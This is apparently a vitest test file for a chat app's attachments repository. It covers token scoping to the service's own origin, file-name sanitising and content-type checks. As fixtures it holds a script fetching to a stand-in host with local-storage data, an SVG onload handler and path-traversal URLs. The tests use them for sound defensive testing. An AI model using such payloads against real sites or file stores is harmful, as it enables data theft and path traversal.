/*
 * Runs the repository against real parts: two loopback HTTP servers, a database and a file store
 * in a temporary folder, all set up afresh for each test. `api` is the service's own origin,
 * `other` a foreign one that must not see the token. The setup stores message `m1`, and the
 * download tests then compare the returned path, its "remote-" attachment row, the message row and
 * the bytes on disk. A counting clock makes the generated file names predictable.
 */
import { createServer, type IncomingHttpHeaders, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { existsSync, mkdtempSync, readdirSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import axios from 'axios';
import { eq } from 'drizzle-orm';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import type { Clock } from '../../../core/clock';
import { UserFacingError } from '../../../core/errors/user_facing_error';
import { AppLogger } from '../../../core/logging/app_logger';
import { createApiClient } from '../../../core/network/api_client';
import { HttpFailure } from '../../../core/network/http_failure';
import { TokenRefreshCoordinator } from '../../../core/network/token_refresh_coordinator';
import { NodeFiles } from '../../../core/platform/node_files';
import { InMemorySecureStore } from '../../../core/platform/secure_store';
import type { AppDatabase } from '../../../core/storage/app_database';
import { openNodeDatabase } from '../../../core/storage/node_database';
import { attachments, messages } from '../../../core/storage/schema/chat_tables';
import { SecureTokenStore } from '../../../core/storage/secure_token_store';
import { AttachmentsRepository, MediaContentMismatch, safeFileName } from './attachments_repository';

/**
 * Months count from 0 in `Date.UTC`, so this is 1 March 2024, noon.
 */
const NOW_MS = Date.UTC(2024, 2, 1, 12, 0, 0);
/**
 * About 1.7 × 10^15, well below 2^53, so adding single microseconds stays exact.
 */
const FIRST_MICROS = NOW_MS * 1000;
const TOKEN = 'access-token-of-the-user';
/**
 * Each byte value once, so a download decoded as text somewhere on the way would not compare
 * equal.
 */
const BYTES = Uint8Array.from({ length: 256 }, (_, i) => i);
const PAGE = '<html><script>fetch("https://elsewhere.example/?t=" + localStorage.length)</script></html>';
/**
 * Served as both photo.html and photo.jpg, so the expected "image/png" cannot have come from the
 * name.
 */
const PNG = Uint8Array.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 0x0d, 0x49, 0x48, 0x44, 0x52]);
/** Files the loopback host serves by name; every other path gets BYTES. */
const BODIES: ReadonlyMap<string, Uint8Array> = new Map([
  ['page.html', new TextEncoder().encode(PAGE)],
  ['drawing.svg', new TextEncoder().encode(`<svg xmlns="http://www.w3.org/2000/svg" onload="x()">${PAGE}</svg>`)],
  ['page.png', new TextEncoder().encode(PAGE)],
  ['photo.html', PNG],
  ['photo.jpg', PNG],
]);

interface Host {
  origin: string;
  /**
   * Requests in order of arrival. The server keeps pushing to this same array, so tests read it
   * after the call they check.
   */
  seen: { path: string; headers: IncomingHttpHeaders }[];
  server: Server;
}

/** A loopback HTTP server answering every path with BYTES, or with the status a path asks for. */
async function startHost(): Promise<Host> {
  const seen: Host['seen'] = [];
  const server = createServer((req, res) => {
    seen.push({ path: req.url ?? '', headers: req.headers });
    // Only a path that ends this way counts: "/api/v1/uploads/status/500" answers 500 with an
    // empty body.
    const status = /\/status\/(\d+)$/.exec(req.url ?? '')?.[1];
    if (status) res.writeHead(Number(status)).end();
    else res.writeHead(200, { 'Content-Type': 'application/octet-stream' }).end(BODIES.get(req.url?.split('/').at(-1) ?? '') ?? BYTES);
  });
  // Port 0 lets the system pick a free one, so the two hosts do not collide. The address is known
  // only once listening has begun, hence the wait.
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const { port } = server.address() as AddressInfo;
  return { origin: `http://127.0.0.1:${port}`, seen, server };
}

let api: Host;
let other: Host;
let root: string;
let db: AppDatabase;
let files: NodeFiles;
let micros: number;
let repository: AttachmentsRepository;

/**
 * `nowMicros` counts up before it returns, so the first name in a test carries `FIRST_MICROS + 1`
 * and the second `+ 2`. `now` stands still, and since the few extra microseconds vanish when
 * divided down to milliseconds, a row's `createdAt` and `updatedAt` both equal `NOW_MS`.
 */
const clock: Clock = { now: () => NOW_MS, nowMicros: () => ++micros };

beforeEach(async () => {
  [api, other] = await Promise.all([startHost(), startHost()]);
  root = mkdtempSync(join(tmpdir(), 'vesmira-attachments-'));
  db = openNodeDatabase(root);
  files = new NodeFiles(join(root, 'files'));
  micros = FIRST_MICROS;
  const tokenStore = new SecureTokenStore(new InMemorySecureStore());
  // Without a stored token, the check that the foreign host receives no authorization header would
  // prove nothing.
  await tokenStore.saveTokens(TOKEN, 'refresh-token');
  const http = createApiClient({
    baseUrl: `${api.origin}/api/v1`,
    tokenStore,
    logger: new AppLogger(() => undefined),
    refreshCoordinator: new TokenRefreshCoordinator(tokenStore),
  });
  // A lookup that finds nothing forces the fallback table, so the expected types do not depend on
  // the platform's list.
  repository = new AttachmentsRepository(http, db, files, { clock, mimeLookup: () => null });
  // The earlier path lets the failure tests show that a failed download leaves it alone. No type
  // is set here; tests that depend on one update the row first.
  await db.insert(db.messages, {
    id: 'm1',
    conversationId: 'c1',
    senderId: 'u2',
    recipientId: 'u1',
    createdAt: new Date(NOW_MS),
    localMediaPath: '/earlier/copy.m4a',
  });
});

afterEach(async () => {
  // The database and both servers are closed before the folder goes, since the database has its
  // files in it.
  await db.close();
  await Promise.all([api, other].map((host) => new Promise((resolve) => host.server.close(resolve))));
  rmSync(root, { recursive: true, force: true });
});

/**
 * Null until a download has been started; the row's id is "remote-" plus the message id.
 */
const attachmentRow = () => db.selectOneOrNull(db.attachments, { where: eq(attachments.id, 'remote-m1') });
const messageRow = () => db.selectOne(db.messages, { where: eq(messages.id, 'm1') });

describe('persistLocalDraft', () => {
  it('copies a picked blob to attachments/<µs>_<name> and describes the copy', async () => {
    // No `mimeLookup` here, so the default platform lookup is used. The bare axios instance is
    // enough because storing a draft makes no request.
    const withPlatformTypes = new AttachmentsRepository(axios.create(), db, files, { clock });
    const draft = await withPlatformTypes.persistLocalDraft({ name: 'report.pdf', blob: new Blob([BYTES]) });

    const fileName = `${FIRST_MICROS + 1}_report.pdf`;
    expect(draft).toEqual({
      localPath: join(root, 'files', 'data', 'attachments', fileName),
      type: 'file',
      fileName,
      mimeType: 'application/pdf',
      sizeBytes: 256,
    });
    expect(await files.read('data', `attachments/${fileName}`)).toEqual(BYTES);
  });

  it('copies a file by its path, keeping the name unchanged after the prefix', async () => {
    await files.write('temporary', 'voice_notes/voice 1.m4a', BYTES.subarray(0, 10));
    const draft = await repository.persistLocalDraft({ path: await files.uri('temporary', 'voice_notes/voice 1.m4a') });

    expect(draft.fileName).toBe(`${FIRST_MICROS + 1}_voice 1.m4a`);
    // The lookup finds nothing in this repository, so this type comes from the fallback table, and
    // the draft's type is inferred with it.
    expect(draft.mimeType).toBe('audio/mp4');
    expect(draft.type).toBe('audio');
    expect(draft.sizeBytes).toBe(10);
    expect(await repository.readLocalFile(draft.localPath)).toEqual(BYTES.subarray(0, 10));
  });

  it('gives ten picks within one millisecond ten separate files', async () => {
    // Uses the real clock, unlike the shared repository. Each blob holds its own index, so an
    // overwritten copy would show up as a repeated digit in the contents below.
    const real = new AttachmentsRepository(axios.create(), db, files);
    const drafts = [];
    for (let i = 0; i < 10; i++) drafts.push(await real.persistLocalDraft({ name: 'photo.jpg', blob: new Blob([`${i}`]) }));

    expect(new Set(drafts.map((d) => d.localPath)).size).toBe(10);
    const contents = await Promise.all(drafts.map(async (d) => new TextDecoder().decode(await real.readLocalFile(d.localPath))));
    expect(contents).toEqual(['0', '1', '2', '3', '4', '5', '6', '7', '8', '9']);
  });

  it('lets a missing source file reach the caller', async () => {
    // The source is read before the copy is written, so the rejection comes before any draft
    // exists.
    await expect(repository.persistLocalDraft({ path: join(root, 'gone.jpg') })).rejects.toThrow();
  });
});

describe('downloadForMessage', () => {
  it('downloads from the service origin with the token, byte for byte, and records the file', async () => {
    const path = await repository.downloadForMessage('m1', '/api/v1/uploads/voice.m4a');

    // Hides the outer counter on purpose of the expected name: the download asks the clock once,
    // so this is its first value.
    const micros = FIRST_MICROS + 1;
    expect(path).toBe(join(root, 'files', 'data', 'attachments', 'incoming', `${micros}_voice.m4a`));
    expect(await repository.readLocalFile(path)).toEqual(BYTES);
    expect(api.seen).toEqual([expect.objectContaining({ path: '/api/v1/uploads/voice.m4a' })]);
    expect(api.seen[0]?.headers.authorization).toBe(`Bearer ${TOKEN}`);
    // Compared as a whole row: the repository sets neither `thumbnailPath` nor `checksum`, so both
    // stay null.
    expect(await attachmentRow()).toEqual({
      id: 'remote-m1',
      messageId: 'm1',
      remoteUrl: '/api/v1/uploads/voice.m4a',
      localPath: path,
      thumbnailPath: null,
      mimeType: 'audio/mp4',
      sizeBytes: 256,
      checksum: null,
      downloadState: 'downloaded',
      createdAt: new Date(NOW_MS),
      updatedAt: new Date(NOW_MS),
    });
    expect((await messageRow()).localMediaPath).toBe(path);
  });

  it("never sends the token to another origin that a sender put into a message", async () => {
    const path = await repository.downloadForMessage('m1', `${other.origin}/x/a:b%3F.jpg`);

    // Shows that the request did arrive; otherwise the missing header below could simply mean
    // nothing was sent.
    expect(other.seen).toHaveLength(1);
    expect(other.seen[0]?.headers.authorization).toBeUndefined();
    // "%3F" is decoded to "?" first, then both ":" and "?" become "_".
    expect(path.endsWith(`${FIRST_MICROS + 1}_a_b_.jpg`)).toBe(true);
  });

  // Escaped separators are decoded into the name and replaced there, so
  // "..%2F..%2Fshared_prefs%2Fx.xml" ends as one flat name. A missing, undecodable or blank name
  // falls back to "attachment".
  it.each([
    ['a path ending in "/"', '/api/v1/uploads/', 'attachment'],
    ['escaped separators and dots', '/api/v1/uploads/..%2F..%2Fshared_prefs%2Fx.xml', '.._.._shared_prefs_x.xml'],
    ['an escaped backslash and NUL', '/api/v1/uploads/a%5C..%00b.png', 'a_.._b.png'],
    ['a malformed escape', '/api/v1/uploads/100%zz.jpg', 'attachment'],
    ['a blank name', '/api/v1/uploads/%20%20', 'attachment'],
  ])('keeps %s inside the incoming folder', async (_name, url, safeName) => {
    const path = await repository.downloadForMessage('m1', url);
    expect(path).toBe(join(root, 'files', 'data', 'attachments', 'incoming', `${FIRST_MICROS + 1}_${safeName}`));
  });

  it('makes a new file on every call and points the row at the newest', async () => {
    const first = await repository.downloadForMessage('m1', '/api/v1/uploads/a.jpg');
    const second = await repository.downloadForMessage('m1', '/api/v1/uploads/a.jpg');

    // Both calls write the same row id, so the table keeps one row while the first file stays
    // readable on disk.
    expect(second).not.toBe(first);
    expect(await files.readUri(first)).toEqual(BYTES);
    expect((await attachmentRow())?.localPath).toBe(second);
  });

  // The first case gets an answer with status 500, the second no answer at all; the caller sees an
  // `HttpFailure` for both.
  it.each([
    ['an error status', () => '/api/v1/uploads/status/500'],
    ['a refused connection', () => 'http://127.0.0.1:1/a.jpg'],
  ])('marks the row failed on %s, keeps the message path and lets the failure through', async (_name, url) => {
    await expect(repository.downloadForMessage('m1', url())).rejects.toBeInstanceOf(HttpFailure);

    // `localPath` is null because the row written at the start has none and the failure mark
    // changes only the state and the time.
    expect(await attachmentRow()).toMatchObject({ downloadState: 'failed', localPath: null, remoteUrl: url() });
    expect((await messageRow()).localMediaPath).toBe('/earlier/copy.m4a');
  });
});

describe('downloadForMessage and what the bytes are', () => {
  const incomingFiles = () => readdirSync(join(root, 'files', 'data', 'attachments', 'incoming'), { withFileTypes: true });

  // Neither name nor extension helps: page.png holds markup, and voice.m4a gets the default
  // `BYTES`, which do not pass as an image.
  it.each([
    ['image', 'page.html'],
    ['image', 'drawing.svg'],
    ['image', 'page.png'],
    ['audio', 'page.html'],
    ['video', 'drawing.svg'],
    ['image', 'voice.m4a'],
  ])('keeps nothing of an %s message whose %s is not one, and marks the row failed', async (type, name) => {
    // Set before the download, because the repository reads the message's type once the response
    // is in.
    await db.update(db.messages, { type }, eq(messages.id, 'm1'));
    // Turns the rejection into a value that can be checked twice. Had the download succeeded, this
    // would be a path and fail the class check.
    const failure = await repository.downloadForMessage('m1', `/api/v1/uploads/${name}`).catch((e: unknown) => e);

    expect(failure).toBeInstanceOf(MediaContentMismatch);
    expect(UserFacingError.withAction('Could not download attachment.', failure)).toBe(
      'Could not download attachment. The server response could not be read. Please try again.',
    );
    expect(await attachmentRow()).toMatchObject({ downloadState: 'failed', localPath: null });
    expect((await messageRow()).localMediaPath).toBe('/earlier/copy.m4a');
    // Listing a folder that does not exist throws, and the folder may be absent because the
    // mismatch is raised before anything is written.
    expect(existsSync(join(root, 'files', 'data', 'attachments', 'incoming')) ? incomingFiles() : []).toEqual([]);
  });

  // A "file" message accepts any of these contents, but markup is recorded as
  // "application/octet-stream" even when the name ends in .png.
  it.each([
    ['image', 'photo.jpg', 'image/png'],
    ['file', 'photo.html', 'image/png'],
    ['file', 'page.html', 'application/octet-stream'],
    ['file', 'page.png', 'application/octet-stream'],
  ])('keeps an %s message\'s %s, recorded as the type its bytes name: %s', async (type, name, mimeType) => {
    await db.update(db.messages, { type }, eq(messages.id, 'm1'));
    const path = await repository.downloadForMessage('m1', `/api/v1/uploads/${name}`);

    expect(await attachmentRow()).toMatchObject({ downloadState: 'downloaded', localPath: path, mimeType });
    expect(await files.readUri(path)).toEqual(BODIES.get(name));
  });
});

describe('file names', () => {
  // Trimming comes first, so outer spaces vanish while a tab inside becomes "_". ".." passes
  // unchanged: the repository puts "<µs>_" in front, which makes it an ordinary name.
  it.each([
    ['photo.jpg', 'photo.jpg'],
    ['  a b.jpg ', 'a b.jpg'],
    ['', 'attachment'],
    ['   ', 'attachment'],
    ['a\\b/c:d*e?f"g<h>i|j', 'a_b_c_d_e_f_g_h_i_j'],
    ['..', '..'],
    ['tab\there', 'tab_here'],
  ])('safeFileName(%j) is %j', (name, safe) => {
    expect(safeFileName(name)).toBe(safe);
  });
});
